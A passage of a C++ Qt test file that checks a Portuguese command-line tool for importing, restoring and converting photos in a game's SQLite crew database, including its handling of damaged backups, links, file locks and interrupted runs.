    const Run result = run(m_game->path(), {QStringLiteral("importar"), QStringLiteral("editado.csv")}, 30000);
    // Whatever the bad row, the run ends with exit 1 and one line that starts with the program's
    // name and the error number, names editado.csv and the line's problem, and says nothing was
    // saved.
    QCOMPARE(result.exitCode, 1);
    QVERIFY2(isOneLine(result.err), qPrintable(result.err));
    QVERIFY2(result.err.startsWith(QStringLiteral("zylcrew-tripulacao: erro %1: ").arg(number)), qPrintable(result.err));
    QVERIFY2(result.err.contains(QStringLiteral("editado.csv")) && result.err.contains(told), qPrintable(result.err));
    QVERIFY2(result.err.contains(QStringLiteral("Nada foi gravado.")), qPrintable(result.err));
    QCOMPARE(fileBytes(gamePath(Database)), before);
    // No rollback journal may be left next to the crew file.
    QVERIFY(!QFileInfo::exists(gamePath(QStringLiteral("stshv11.avm-journal"))));
    // Record 1 was written first: the copy made for it goes with the write that did not happen.
    QVERIFY(!QFileInfo::exists(gamePath(Copy)));
}

void TripulacaoTest::importKeepsTheEditorsRules_data()
{
    QTest::addColumn<QString>("schema"); // empty: Ana, Bruno and Carla in the usual table
    QTest::addColumn<QString>("inFolder"); // put in the game folder before the import
    QTest::addColumn<QByteArray>("csv");
    QTest::addColumn<int>("number"); // 0: saved
    QTest::addColumn<QString>("told");
    QTest::addColumn<QStringList>("names"); // afterwards, in the order the rows were inserted

    const QStringList unchanged = {"Ana", "Bruno", "Carla"};
    const QString threeRows = QStringLiteral("INSERT INTO Disponiveis (Nome, Valor) VALUES ('Ana', 1), ('Bruno', 2), ('Carla', 3)");
    QTest::newRow("name another astronaut holds, the field's conflict clause REPLACE")
        << "CREATE TABLE Disponiveis (Nome TEXT UNIQUE ON CONFLICT REPLACE, Foto, Profissao, Valor, StatusA, StatusB, Area, "
           "Saude, Stress, Fadiga); " + threeRows
        << "" << QByteArray("rowid,Nome\n3,Clara\n1,Bruno\n") << 3022 << "linha 3: " << unchanged;
    // A real column named rowid hides SQLite's row id under that name, and here it holds 1 in
    // every row. The import must still reach the second record and rename Bruno; oid in namesQuery
    // still reaches the hidden row id.
    QTest::newRow("column named rowid, the same value in every row")
        << "CREATE TABLE Disponiveis (rowid INTEGER, Nome, Foto, Profissao, Valor, StatusA, StatusB, Area, Saude, Stress, "
           "Fadiga); " + threeRows + "; UPDATE Disponiveis SET rowid = 1"
        << "" << QByteArray("rowid,Nome\n2,Bruna\n") << 0 << "" << QStringList{"Ana", "Bruna", "Carla"};
    // The backup copy's name taken by a folder, a symbolic link, a second hard link to the crew
    // file or an empty file: each is refused with number 58 and the crew stays as it was.
    QTest::newRow("a folder named like the backup copy") << "" << "folder" << QByteArray("rowid,Nome\n2,Bruna\n") << 58
                                                           << "stshv11.avm.bak' já existe e é uma pasta" << unchanged;
    QTest::newRow("a link named like the backup copy") << "" << "link" << QByteArray("rowid,Nome\n2,Bruna\n") << 58
                                                         << "stshv11.avm.bak' já existe e é uma ligação simbólica" << unchanged;
    QTest::newRow("a hard link to the crew file named like the backup copy") << "" << "hard link" << QByteArray("rowid,Nome\n2,Bruna\n")
                                                                               << 58 << "stshv11.avm.bak' já existe e é o próprio ficheiro 'stshv11.avm'"
                                                                               << unchanged;
    QTest::newRow("an empty file named like the backup copy") << "" << "empty" << QByteArray("rowid,Nome\n2,Bruna\n") << 58
                                                                << "stshv11.avm.bak' já existe e está vazio" << unchanged;
    // A partial copy left by an interrupted run does not stop the import, and no .part file may
    // remain afterwards.
    QTest::newRow("a part file left by an interrupted copy") << "" << "part" << QByteArray("rowid,Nome\n2,Bruna\n") << 0
                                                               << "" << QStringList{"Ana", "Bruna", "Carla"};
}

void TripulacaoTest::importKeepsTheEditorsRules()
{
    QFETCH(QString, schema);
    QFETCH(QString, inFolder);
    QFETCH(QByteArray, csv);
    QFETCH(int, number);
    QFETCH(QString, told);
    QFETCH(QStringList, names);

    if (schema.isEmpty())
        makeThreeAstronauts();
    else
        QVERIFY(createCrewDatabase(gamePath(Database), {}, schema));
    // Plants the thing inFolder names where the backup copy or its partial file would go.
    if (inFolder == QLatin1String("folder"))
        QVERIFY(QDir(m_game->path()).mkdir(Copy));
    else if (inFolder == QLatin1String("link"))
        QVERIFY(QFile::link(gamePath(Database), gamePath(Copy)));
    else if (inFolder == QLatin1String("empty"))
        QVERIFY(writeFile(gamePath(Copy), QByteArray()));
    else if (inFolder == QLatin1String("hard link"))
        QCOMPARE(::link(QFile::encodeName(gamePath(Database)).constData(), QFile::encodeName(gamePath(Copy)).constData()), 0);
    else if (inFolder == QLatin1String("part"))
        QVERIFY(writeFile(gamePath(Copy + QStringLiteral(".part")), QByteArray(100, 'p')));
    QVERIFY(writeFile(gamePath(QStringLiteral("editado.csv")), csv));
    // oid rather than rowid, so the order is the hidden row id's even where a column is named
    // rowid.
    const QString namesQuery = QStringLiteral("SELECT Nome FROM Disponiveis ORDER BY oid");
    const QStringList before = query(gamePath(Database), namesQuery);

    const Run result = run(m_game->path(), {QStringLiteral("importar"), QStringLiteral("editado.csv")});
    QCOMPARE(query(gamePath(Database), namesQuery), names);
    // On success the copy must hold the crew from before the import, read with the same query.
    if (number == 0) {
        QVERIFY2(result.exitCode == 0, qPrintable(result.err));
        // The copy is the crew as it was, made by the editor's rules.
        QCOMPARE(query(gamePath(Copy), namesQuery), before);
        QVERIFY(!QFileInfo::exists(gamePath(Copy + QStringLiteral(".part"))));
        return;
    }
    QCOMPARE(result.exitCode, 1);
    QVERIFY2(isOneLine(result.err) && result.err.startsWith(QStringLiteral("zylcrew-tripulacao: erro %1: ").arg(number)),
        qPrintable(result.err));
    QVERIFY2(result.err.contains(told), qPrintable(result.err));
    QCOMPARE(result.err.count(QStringLiteral("Nada foi gravado.")), 1);
    QVERIFY(!QFileInfo::exists(gamePath(Copy + QStringLiteral(".part"))));
}

void TripulacaoTest::restoreBringsBackTheOriginal()
{
    // Import first, so that the copy holds the original crew and the crew file the edited one.
    makeThreeAstronauts();
    const QStringList original = query(gamePath(Database), CrewDump);
    QVERIFY(writeFile(gamePath(QStringLiteral("editado.csv")), "rowid,Nome,Foto\n1,Ana Lúcia,pics/c.wmf\n"));
    QCOMPARE(run(m_game->path(), {QStringLiteral("importar"), QStringLiteral("editado.csv")}).exitCode, 0);
    QCOMPARE(query(gamePath(Copy), CrewDump), original);
    const QStringList edited = query(gamePath(Database), CrewDump);
    QVERIFY(edited != original);

    // repor puts the copy back and keeps the crew it replaces under the first free numbered name,
    // stshv11.avm.1.bak, which it names on standard output; the copy itself stays as it was.
    Run result = run(m_game->path(), {QStringLiteral("repor")});
    QVERIFY2(result.exitCode == 0, qPrintable(result.err));
    QVERIFY2(result.out.contains(QStringLiteral("'stshv11.avm.1.bak'")), qPrintable(result.out));
    QCOMPARE(query(gamePath(Database), CrewDump), original);
    QCOMPARE(query(gamePath(QStringLiteral("stshv11.avm.1.bak")), CrewDump), edited);
    QCOMPARE(query(gamePath(Copy), CrewDump), original);

    // A second restore keeps the first kept file and takes the next name.
    QVERIFY(writeFile(gamePath(QStringLiteral("editado.csv")), "rowid,Nome\n2,Bruno Dias\n"));
    // This import leaves the existing copy alone, which still holds the original, so the next
    // restore again brings back the original crew.
    QCOMPARE(run(m_game->path(), {QStringLiteral("importar"), QStringLiteral("editado.csv")}).exitCode, 0);
    const QByteArray firstKept = fileBytes(gamePath(QStringLiteral("stshv11.avm.1.bak")));
    result = run(m_game->path(), {QStringLiteral("repor")});
    QVERIFY2(result.exitCode == 0, qPrintable(result.err));
    QCOMPARE(query(gamePath(Database), CrewDump), original);
    // The first kept file is not overwritten; the crew replaced this time goes to
    // stshv11.avm.2.bak.
    QCOMPARE(fileBytes(gamePath(QStringLiteral("stshv11.avm.1.bak"))), firstKept);
    QCOMPARE(::names(gamePath(QStringLiteral("stshv11.avm.2.bak"))), (QStringList{"Ana", "Bruno Dias", "Carla"}));
}

void TripulacaoTest::restoreReplacesAFileThatIsNoDatabase()
{
    makeThreeAstronauts();
    const QStringList original = query(gamePath(Database), CrewDump);
    // The backup is a plain file copy of the crew, and the crew file becomes 5000 bytes of 'x'
    // that SQLite cannot read; restore must still replace it and keep those bytes unchanged in
    // stshv11.avm.1.bak.
    QVERIFY(QFile::copy(gamePath(Database), gamePath(Copy)));
    const QByteArray garbage(5000, 'x');
    QVERIFY(writeFile(gamePath(Database), garbage));

    const Run result = run(m_game->path(), {QStringLiteral("repor")});
    QVERIFY2(result.exitCode == 0, qPrintable(result.err));
    QCOMPARE(query(gamePath(Database), CrewDump), original);
    QCOMPARE(fileBytes(gamePath(QStringLiteral("stshv11.avm.1.bak"))), garbage);
}

void TripulacaoTest::restoreIntoWalFileOfAnotherPageSize_data()
{
    QTest::addColumn<bool>("reader"); // another program has the crew file open meanwhile

    QTest::newRow("nobody else has the file open") << false;
    QTest::newRow("another program reading it") << true;
}

void TripulacaoTest::restoreIntoWalFileOfAnotherPageSize()
{
    QFETCH(bool, reader);

    makeThreeAstronauts();
    const QStringList original = query(gamePath(Database), CrewDump);
    QVERIFY(QFile::copy(gamePath(Database), gamePath(Copy)));
    // The copy is rebuilt with 1024-byte pages, while the crew file, now in WAL mode, keeps
    // 4096-byte pages; a restore has to carry the copy's content into a file of another page size.
    QVERIFY(exec(gamePath(Copy), QStringLiteral("PRAGMA page_size = 1024; VACUUM")));
    QVERIFY(exec(gamePath(Database), QStringLiteral("PRAGMA journal_mode = WAL; UPDATE Disponiveis SET Nome = 'Editada' WHERE rowid = 1")));
    QCOMPARE(query(gamePath(Copy), QStringLiteral("PRAGMA page_size")), QStringList{"1024"});
    QCOMPARE(query(gamePath(Database), QStringLiteral("PRAGMA page_size")), QStringList{"4096"});
    const QStringList edited = query(gamePath(Database), CrewDump);

    Run result;
    {
        // The reader, when there is one, holds the file only around the run and is released at the
        // end of this block, before the checks.
        std::unique_ptr<LockHolder> holder;
        if (reader) {
            holder = std::make_unique<LockHolder>(gamePath(Database), QStringLiteral("read"));
            QVERIFY(holder->isLocked());
        }
        result = run(m_game->path(), {QStringLiteral("repor")});
    }
    // With another program reading, restore is refused with number 3218 and a mention of WAL mode;
    // the crew keeps the edit and its WAL mode, and no kept file appears.
    if (reader) {
        QCOMPARE(result.exitCode, 1);
        QVERIFY2(isOneLine(result.err) && result.err.contains(QStringLiteral("erro 3218: ")) && result.err.contains(QStringLiteral("modo WAL"))
                && !result.err.contains(QStringLiteral("protecção")),
            qPrintable(result.err));
        QCOMPARE(query(gamePath(Database), CrewDump), edited);
        QCOMPARE(query(gamePath(Database), QStringLiteral("PRAGMA journal_mode")), QStringList{"wal"});
        QVERIFY(!QFileInfo::exists(gamePath(QStringLiteral("stshv11.avm.1.bak"))));
        return;
    }
    QVERIFY2(result.exitCode == 0, qPrintable(result.err));
    QCOMPARE(query(gamePath(Database), CrewDump), original);
    // After a restore the crew holds the original, stays in WAL mode and passes the integrity
    // check; the edited crew is kept in stshv11.avm.1.bak.
    QCOMPARE(query(gamePath(Database), QStringLiteral("PRAGMA journal_mode")), QStringList{"wal"});
    QCOMPARE(query(gamePath(Database), QStringLiteral("PRAGMA integrity_check")), QStringList{"ok"});
    QCOMPARE(query(gamePath(QStringLiteral("stshv11.avm.1.bak")), CrewDump), edited);
}

void TripulacaoTest::restoreRefusesAnEmptyCopyUnlessAsked()
{
    // The copy is made before the crew: the table with no astronauts in it.
    QVERIFY(createCrewDatabase(gamePath(Copy), {}));
    makeThreeAstronauts();
    const QByteArray current = fileBytes(gamePath(Database));

    Run result = run(m_game->path(), {QStringLiteral("repor")});
    QCOMPARE(result.exitCode, 1);
    QVERIFY2(isOneLine(result.err) && result.err.contains(QStringLiteral("erro 3021: "))
            && result.err.contains(QStringLiteral("não tem nenhum astronauta")) && result.err.contains(QStringLiteral("--aceitar-vazia")),
        qPrintable(result.err));
    QCOMPARE(fileBytes(gamePath(Database)), current);
    QVERIFY(!QFileInfo::exists(gamePath(QStringLiteral("stshv11.avm.1.bak"))));

    // --aceitar-vazia lets the empty copy through, and the three astronauts are kept in
    // stshv11.avm.1.bak. The same option with exportar is a usage error, exit code 2.
    result = run(m_game->path(), {QStringLiteral("repor"), QStringLiteral("--aceitar-vazia")});
    QVERIFY2(result.exitCode == 0, qPrintable(result.err));
    QCOMPARE(query(gamePath(Database), QStringLiteral("SELECT count(*) FROM Disponiveis")), QStringList{"0"});
    QCOMPARE(::names(gamePath(QStringLiteral("stshv11.avm.1.bak"))), (QStringList{"Ana", "Bruno", "Carla"}));
    QCOMPARE(run(m_game->path(), {QStringLiteral("exportar"), QStringLiteral("x"), QStringLiteral("--aceitar-vazia")}).exitCode, 2);
}

void TripulacaoTest::restoreFollowsALinkedCrewFile_data()
{
    QTest::addColumn<bool>("sound"); // the file the link leads to is a sound crew file

    QTest::newRow("a link to a sound crew file") << true;
    QTest::newRow("a link to a file that is no database") << false;
}

void TripulacaoTest::restoreFollowsALinkedCrewFile()
{
    QFETCH(bool, sound);

    makeThreeAstronauts();
    const QStringList original = query(gamePath(Database), CrewDump);
    QVERIFY(QFile::copy(gamePath(Database), gamePath(Copy)));
    QVERIFY(QDir(m_game->path()).mkdir(QStringLiteral("real")));
    const QString target = gamePath(QStringLiteral("real/stshv11.avm"));
    QVERIFY(QFile::rename(gamePath(Database), target));
    if (sound)
        QVERIFY(exec(target, QStringLiteral("UPDATE Disponiveis SET Nome = 'Editada' WHERE rowid = 1")));
    else
        QVERIFY(writeFile(target, QByteArray(5000, 'x')));
    // The link holds the relative path "real/stshv11.avm", which resolves from the link's own
    // folder, the game folder.
    QVERIFY(QFile::link(QStringLiteral("real/stshv11.avm"), gamePath(Database)));
    const QByteArray targetBefore = fileBytes(target);
    const QStringList edited = sound ? query(target, CrewDump) : QStringList();

    const Run result = run(m_game->path(), {QStringLiteral("repor")});
    // The link stays a link to the same file either way.
    QCOMPARE(QFileInfo(gamePath(Database)).symLinkTarget(), QFileInfo(target).absoluteFilePath());
    // When the link's target is no database, restore refuses, says the crew file is a link to such
    // a file, and leaves the target's bytes as they were.
    if (!sound) {
        QCOMPARE(result.exitCode, 1);
        QVERIFY2(isOneLine(result.err) && result.err.contains(QStringLiteral("é uma ligação simbólica para um ficheiro que não é")),
            qPrintable(result.err));
        QCOMPARE(fileBytes(target), targetBefore);
        QVERIFY(!QFileInfo::exists(gamePath(QStringLiteral("stshv11.avm.1.bak"))));
        return;
    }
    QVERIFY2(result.exitCode == 0, qPrintable(result.err));
    QCOMPARE(query(target, CrewDump), original);
    QCOMPARE(query(gamePath(QStringLiteral("stshv11.avm.1.bak")), CrewDump), edited);
    // The restored crew is written into the target through the link; the kept copy of the replaced
    // crew is a regular file of its own, not another link.
    QVERIFY(QFileInfo(gamePath(QStringLiteral("stshv11.avm.1.bak"))).isFile() && !QFileInfo(gamePath(QStringLiteral("stshv11.avm.1.bak"))).isSymLink());
}

void TripulacaoTest::restoreRefusesADamagedCopy_data()
{
    QTest::addColumn<QString>("damage");
    QTest::addColumn<int>("number");

    QTest::newRow("no copy") << "none" << 53;
    QTest::newRow("text instead of a database") << "text" << 3049;
    QTest::newRow("copy cut in half") << "truncated" << 3049;
    QTest::newRow("a page overwritten") << "overwritten" << 3049;
    QTest::newRow("empty file") << "empty" << 3049;
    QTest::newRow("a link to a sound copy") << "link" << 3049;
    QTest::newRow("a hard link to the crew file") << "hard link" << 58;
    QTest::newRow("no crew table") << "CREATE TABLE Outra (Nome)" << 3078;
    QTest::newRow("crew table without Fadiga")
        << "CREATE TABLE Disponiveis (Nome, Foto, Profissao, Valor, StatusA, StatusB, Area, Saude, Stress)" << 3265;
}

void TripulacaoTest::restoreRefusesADamagedCopy()
{
    QFETCH(QString, damage);
    QFETCH(int, number);

    // Sixty rows with a 40 x 40 bitmap each make the copy span several pages, so the "overwritten"
    // case has a fourth 4096-byte stretch to fill with 0xFF bytes.
    std::vector<FixtureRow> many(60, FixtureRow{QStringLiteral("Ana"), makeBmp(40, 40, 0x336699)});
    QVERIFY(createCrewDatabase(gamePath(Copy), many));
    const QByteArray copy = fileBytes(gamePath(Copy));
    // Each damage turns the sound copy into something restore must refuse: missing, text, half its
    // length, bytes 12288 to 16383 overwritten, empty, a symbolic link to copia.avm, or a database
    // without the crew table or without its Fadiga column.
    if (damage == QLatin1String("none"))
        QVERIFY(QFile::remove(gamePath(Copy)));
    else if (damage == QLatin1String("text"))
        QVERIFY(writeFile(gamePath(Copy), QByteArray(8192, 't')));
    else if (damage == QLatin1String("truncated"))
        QVERIFY(writeFile(gamePath(Copy), copy.first(copy.size() / 2)));
    else if (damage == QLatin1String("overwritten"))
        QVERIFY(writeFile(gamePath(Copy), copy.first(4096 * 3) + QByteArray(4096, '\xff') + copy.sliced(4096 * 4)));
    else if (damage == QLatin1String("empty"))
        QVERIFY(writeFile(gamePath(Copy), QByteArray()));
    else if (damage == QLatin1String("link"))
        QVERIFY(QFile::rename(gamePath(Copy), gamePath(QStringLiteral("copia.avm"))) && QFile::link(QStringLiteral("copia.avm"), gamePath(Copy)));
    else if (damage != QLatin1String("hard link"))
        QVERIFY(createCrewDatabase(gamePath(Copy), {}, damage));
    makeThreeAstronauts();
    // The hard link is made only once the crew file exists, so the copy's name becomes a second
    // name for the crew file itself.
    if (damage == QLatin1String("hard link")) {
        QVERIFY(QFile::remove(gamePath(Copy)));
        QCOMPARE(::link(QFile::encodeName(gamePath(Database)).constData(), QFile::encodeName(gamePath(Copy)).constData()), 0);
    }
    const QByteArray current = fileBytes(gamePath(Database));

    const Run result = run(m_game->path(), {QStringLiteral("repor")});
    QCOMPARE(result.exitCode, 1);
    QVERIFY2(isOneLine(result.err) && result.err.contains(QStringLiteral("erro %1:").arg(number)), qPrintable(result.err));
    QVERIFY2(result.err.contains(QStringLiteral("Nada foi alterado.")), qPrintable(result.err));
    // What is wrong is the copy, not another program.
    QVERIFY2(!result.err.contains(QStringLiteral("outro programa")), qPrintable(result.err));
    // A refused restore changes no byte of the crew and leaves no kept file.
    QCOMPARE(fileBytes(gamePath(Database)), current);
    QVERIFY(!QFileInfo::exists(gamePath(QStringLiteral("stshv11.avm.1.bak"))));
}

void TripulacaoTest::killedMidwayLeavesTheOldCrewOrTheNew_data()
{
    QTest::addColumn<QString>("command");

    QTest::newRow("importar") << "importar";
    QTest::newRow("repor") << "repor";
}

void TripulacaoTest::killedMidwayLeavesTheOldCrewOrTheNew()
{
    QFETCH(QString, command);

    QProcess maker;
    maker.start(QStringLiteral(MAKE_CREW_DB), {gamePath(Database), QStringLiteral("300"), QStringLiteral("--photos=bmp,ico,wmf")});
    QVERIFY(maker.waitForFinished(60000) && maker.exitCode() == 0);
    // Name and photo length for each record; a half-written crew would show some records renamed
    // and others not.
    const QString crewQuery = QStringLiteral("SELECT Nome || '|' || length(Foto) FROM Disponiveis ORDER BY rowid");
    const QStringList oldCrew = query(gamePath(Database), crewQuery);
    const QByteArray pristine = fileBytes(gamePath(Database));
    QStringList arguments{command};
    if (command == QLatin1String("importar")) {
        QByteArray csv("rowid,Nome\n");
        for (int rowid = 1; rowid <= 300; ++rowid)
            csv += QByteArray::number(rowid) + ",Novo " + QByteArray::number(rowid) + '\n';
        QVERIFY(writeFile(gamePath(QStringLiteral("editado.csv")), csv));
        arguments << QStringLiteral("editado.csv");
    } else {
        QVERIFY(QFile::copy(gamePath(Database), gamePath(Copy)));
        QVERIFY(exec(gamePath(Copy), QStringLiteral("UPDATE Disponiveis SET Nome = 'Novo ' || rowid")));
    }
    // newCrew is oldCrew with each name replaced by "Novo <n>", n being the position in the list
    // plus one, photo lengths unchanged: an entry "X|5094" in third place becomes "Novo 3|5094".
    // This agrees with the sheet's and the copy's "Novo <rowid>" names only while row ids run 1 to
    // 300 in order.
    QStringList newCrew = oldCrew;
    for (QString &row : newCrew)
        row = QStringLiteral("Novo %1|%2").arg(&row - newCrew.data() + 1).arg(row.section(u'|', 1));

    for (int round = 0; round < 12; ++round) {
        QProcess child;
        child.setWorkingDirectory(m_game->path());
        child.start(QStringLiteral(TRIPULACAO), arguments);
        QVERIFY(child.waitForStarted());
        // A random wait of 0 to 149 ms before the kill, which is SIGKILL on Unix, so the kill
        // falls at different moments of the run across the 12 rounds.
        QTest::qSleep(int(QRandomGenerator::global()->bounded(150)));
        child.kill();
        QVERIFY(child.waitForFinished(10000));
        // A separate connection rolls back whatever the kill left half done.
        const QStringList crew = query(gamePath(Database), crewQuery);
        QVERIFY2(crew == oldCrew || crew == newCrew, qPrintable(QStringLiteral("round %1: %2").arg(round).arg(crew.value(0))));
        QCOMPARE(query(gamePath(Database), QStringLiteral("PRAGMA integrity_check")), QStringList{"ok"});
        // When the new crew was complete before the kill, the file is put back so the next round
        // again starts from the old crew.
        if (crew == newCrew)
            QVERIFY(writeFile(gamePath(Database), pristine));
    }
}

void TripulacaoTest::lockHeldByAnotherProgramChangesNothing_data()
{
    QTest::addColumn<QString>("command");
    QTest::addColumn<QString>("lockedFile");
    QTest::addColumn<QString>("lock");
    QTest::addColumn<int>("number");

    // lock is the helper's mode. The expected number is 3045 only for an import meeting the
    // exclusive hold, and 3218 in every other row.
    QTest::newRow("import, game writing") << "importar" << "stshv11.avm" << "write" << 3218;
    QTest::newRow("import, game holding the file") << "importar" << "stshv11.avm" << "exclusive" << 3045;
    QTest::newRow("restore, game writing") << "repor" << "stshv11.avm" << "write" << 3218;
    QTest::newRow("restore, game holding the file") << "repor" << "stshv11.avm" << "exclusive" << 3218;
    QTest::newRow("restore, game reading") << "repor" << "stshv11.avm" << "read" << 3218;
    QTest::newRow("restore, copy being written") << "repor" << "stshv11.avm.bak" << "write" << 3218;
    QTest::newRow("restore, copy held") << "repor" << "stshv11.avm.bak" << "exclusive" << 3218;
}

void TripulacaoTest::lockHeldByAnotherProgramChangesNothing()
{
    QFETCH(QString, command);
    QFETCH(QString, lockedFile);
    QFETCH(QString, lock);
    QFETCH(int, number);

    makeThreeAstronauts();
    QVERIFY(QFile::copy(gamePath(Database), gamePath(Copy)));
    QVERIFY(exec(gamePath(Database), QStringLiteral("UPDATE Disponiveis SET Nome = 'Editada' WHERE rowid = 1")));
    QVERIFY(writeFile(gamePath(QStringLiteral("editado.csv")), "rowid,Nome\n2,Bruno Dias\n"));
    const QByteArray database = fileBytes(gamePath(Database));
    const QByteArray copy = fileBytes(gamePath(Copy));

    Run result;
    {
        // The holder lives only for this block, so the lock is released before the files are read
        // back.
        LockHolder holder(gamePath(lockedFile), lock);
        QVERIFY(holder.isLocked());
        QStringList arguments{command};
        if (command == QLatin1String("importar"))
            arguments << QStringLiteral("editado.csv");
        result = run(m_game->path(), arguments);
    }
    QCOMPARE(result.exitCode, 1);
    QVERIFY2(isOneLine(result.err) && result.err.contains(QStringLiteral("erro %1:").arg(number)), qPrintable(result.err));
    QVERIFY2(result.err.contains(QStringLiteral("outro programa")) && result.err.contains(lockedFile), qPrintable(result.err));
    // The message must blame another program and name the locked file, and must not contain
    // "Grava", so it does not speak of anything being saved.
    QVERIFY2(!result.err.contains(QStringLiteral("Grava")), qPrintable(result.err));
    QCOMPARE(fileBytes(gamePath(Database)), database);
    QCOMPARE(fileBytes(gamePath(Copy)), copy);
    QVERIFY(!QFileInfo::exists(gamePath(QStringLiteral("stshv11.avm.1.bak"))));
}

void TripulacaoTest::adjustMakesPhotoBoxBitmaps_data()
{
    QTest::addColumn<QByteArray>("input");
    QTest::addColumn<QStringList>("mode"); // none: the default, cobrir
    QTest::addColumn<QRect>("picture"); // where the picture lands; black around it
    QTest::addColumn<bool>("red");

    const QColor red(220, 30, 40);
    const QStringList conter{QStringLiteral("--modo=conter")};
    // The output box is 117 x 118. With conter, 300 x 100 scales to 117 x 39 and sits 39 rows
    // down, (118 - 39) / 2 rounded down; 100 x 400 scales to 29 x 118 and sits 44 columns in, (117
    // - 29) / 2.
    QTest::newRow("PNG, wide, conter") << encoded(filled({300, 100}, red), "png") << conter << QRect(0, 39, 117, 39) << true;
    QTest::newRow("JPEG, tall, conter") << encoded(filled({100, 400}, red), "jpeg") << conter << QRect(44, 0, 29, 118) << true;
    // 3 x 2 pixels of (220, 30, 40).
    QTest::newRow("GIF, conter") << QByteArray::fromHex("474946383961030002" "00f00000dc1e2800000021f90400000000002c00000000030002000002"
                                                        "02845f003b")
                                 << conter << QRect(0, 20, 117, 78) << true;
    // The 3 x 2 GIF scales to 117 x 78 and sits 20 rows down. A 16 x 16 bitmap is scaled up as
    // well: 117 x 117 from the top-left, the box being one row taller than wide.
    QTest::newRow("BMP, smaller than the box, conter") << makeBmp(16, 16, 0xdc1e28) << conter << QRect(0, 0, 117, 117) << true;
    QTest::newRow("ICO with an alpha channel, conter") << encoded(filled({48, 48}, red), "ico") << conter << QRect(0, 0, 117, 117) << true;
    // "wmf" is a marker: the test body writes the WMF from initTestCase in its place, and red is
    // false because only the centre being non-black is checked for it.
    QTest::newRow("WMF, drawn at the box's size, conter") << QByteArray("wmf") << conter << QRect(5, 0, 107, 118) << false;
    // cobrir fills the whole box and cuts off what overflows, so no black border is left and the
    // outside check finds no pixel to test.
    QTest::newRow("PNG, wide, cobrir by default") << encoded(filled({300, 100}, red), "png") << QStringList() << QRect(0, 0, 117, 118) << true;
    QTest::newRow("JPEG, tall, cobrir") << encoded(filled({100, 400}, red), "jpeg") << QStringList{QStringLiteral("--modo=cobrir")}
                                        << QRect(0, 0, 117, 118) << true;
    QTest::newRow("WMF, cobrir") << QByteArray("wmf") << QStringList() << QRect(0, 0, 117, 118) << false;
    // A current phone's photo, 48 megapixels: more than Qt's reader takes by default.
    QImage phone(8000, 6000, QImage::Format_RGB32);
    phone.fill(red);
    QTest::newRow("JPEG of 8000 x 6000") << encoded(phone, "jpeg") << QStringList() << QRect(0, 0, 117, 118) << true;
}

void TripulacaoTest::adjustMakesPhotoBoxBitmaps()
{
    QFETCH(QByteArray, input);
    QFETCH(QStringList, mode);
    QFETCH(QRect, picture);
    QFETCH(bool, red);

    const QString inputPath = gamePath(QStringLiteral("entrada"));
    // The input file has no extension, so the program has to tell the format from the bytes.
    QVERIFY(writeFile(inputPath, input == "wmf" ? m_wmf : input));
    const Run result = run(m_game->path(), QStringList{QStringLiteral("ajustar"), QStringLiteral("entrada"), QStringLiteral("foto.bmp")} + mode);
    QVERIFY2(result.exitCode == 0, qPrintable(result.err));

    const QByteArray bytes = fileBytes(gamePath(QStringLiteral("foto.bmp")));
    QVERIFY(bytes.startsWith("BM"));
    // A BMP info header holds bits per pixel at byte 28 and compression at byte 30: the output
    // must be 24-bit and uncompressed.
    QCOMPARE(qFromLittleEndian<quint16>(bytes.constData() + 28), quint16(24));
    QCOMPARE(qFromLittleEndian<quint32>(bytes.constData() + 30), quint32(0));
    pictures::PictureFile loaded;
    const base::Error error = pictures::loadPictureFile(QFile::encodeName(gamePath(QStringLiteral("foto.bmp"))), &loaded);
    QVERIFY2(!error, qPrintable(error.description));
    // Read back with the program's own picture loader; the image must be the box's size and the
    // loaded bytes the file's.
    QCOMPARE(loaded.image.size(), QSize(117, 118));
    QCOMPARE(loaded.bytes, bytes);

    const QImage image = loaded.image;
    // Every pixel outside the expected rectangle must be pure black; inside, only the centre is
    // checked, with room for JPEG loss and scaling.
    for (int y = 0; y < image.height(); ++y) {
        for (int x = 0; x < image.width(); ++x) {
            if (!picture.contains(x, y))
                QVERIFY2(image.pixelColor(x, y) == Qt::black, qPrintable(QStringLiteral("(%1, %2)").arg(x).arg(y)));
        }
    }
    const QColor centre = image.pixelColor(picture.center());
    if (red)
        QVERIFY2(qAbs(centre.red() - 220) <= 8 && centre.green() <= 40 && centre.blue() <= 48, qPrintable(centre.name()));
    else
        QVERIFY(centre != Qt::black);
}

void TripulacaoTest::adjustRefusesWhatIsNoPicture_data()
{
    QTest::addColumn<QByteArray>("input");
    QTest::addColumn<int>("number");

    QTest::newRow("text") << QByteArray("só texto, nenhuma imagem") << 481;
    // A PNG cut to its first 60 bytes: the start of a picture with nothing to decode after it.
    QTest::newRow("PNG cut short") << encoded(filled({40, 40}, Qt::red), "png").first(60) << 481;
    // An empty input means the test writes no file at all, so the input is missing.
    QTest::newRow("missing file") << QByteArray() << 53;
    // A sound header past the ceiling, told as memory, not as a bad picture.
    QTest::newRow("PNG of 20000 x 10001, over the ceiling") << phototest::pngStating({20000, 10001}) << 7;
}

void TripulacaoTest::adjustRefusesWhatIsNoPicture()
{
    QFETCH(QByteArray, input);
    QFETCH(int, number);

    if (!input.isEmpty())
        QVERIFY(writeFile(gamePath(QStringLiteral("entrada")), input));
    const Run result = run(m_game->path(), {QStringLiteral("ajustar"), QStringLiteral("entrada"), QStringLiteral("foto.bmp")});
    QCOMPARE(result.exitCode, 1);
    QVERIFY2(isOneLine(result.err) && result.err.contains(QStringLiteral("erro %1:").arg(number)), qPrintable(result.err));
    QVERIFY(!QFileInfo::exists(gamePath(QStringLiteral("foto.bmp"))));
}

void TripulacaoTest::hugeFieldIsAnErrorNotAnAbort()
{
    makeThreeAstronauts();
    QFile csv(gamePath(QStringLiteral("editado.csv")));
    QVERIFY(csv.open(QIODevice::WriteOnly));
    csv.write("rowid,Nome\n1,Ana Maria\n2,\"");
    const QByteArray block(1024 * 1024, 'N');
    for (int i = 0; i < 200; ++i)
        QVERIFY(csv.write(block) == block.size());
    csv.write("\"\n");
    csv.close();
    const QByteArray before = fileBytes(gamePath(Database));

    // 200 MB in one field, under 1.5 GB of address space: refused with its line, before it is
    // read whole. The sanitizers reserve more address space than that for themselves.
    const rlim_t limit = ZYL_SANITIZED ? 0 : rlim_t(1536) * 1024 * 1024;
    // RLIMIT_AS caps the program's address space at 1.5 GiB; under sanitizers the limit is 0,
    // limited() returns no modifier, and only the message is tested.
    const Run result = run(m_game->path(), {QStringLiteral("importar"), QStringLiteral("editado.csv")}, 120000,
        limited(RLIMIT_AS, limit));
    QCOMPARE(result.exitCode, 1);
